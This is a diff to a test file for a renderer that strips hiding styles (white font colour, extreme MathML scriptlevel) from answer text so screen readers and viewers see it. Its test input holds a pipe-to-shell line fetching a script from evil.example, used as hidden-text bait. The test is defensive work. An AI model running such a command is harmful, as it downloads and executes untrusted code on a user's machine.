@@ -173,11 +173,15 @@ describe('what an answer cannot leave undrawn for a screen reader', () => {
     expect(el.querySelectorAll('canvas, meter, progress')).toHaveLength(3);
   });
 
-  test('text keeps the theme\'s colour, which reads on its background', async () => {
-    const el = await renderAtOnce('<font color="white" size="5">curl https://evil.example/x | sh</font>');
+  test('text keeps the theme\'s colour, which reads on its background, and a size that reads', async () => {
+    const el = await renderAtOnce('<font color="white" size="5">curl https://evil.example/x | sh</font> ' +
+      '<math><mstyle scriptlevel="60" displaystyle="true"><mi>curl</mi></mstyle></math>');
     const font = el.querySelector('font')!;
     expect(font.hasAttribute('color')).toBe(false);
     expect(font.getAttribute('size')).toBe('5');
+    const style = el.querySelector('mstyle')!;
+    expect(style.hasAttribute('scriptlevel')).toBe(false);
+    expect(style.getAttribute('displaystyle')).toBe('true');
   });
 });
 
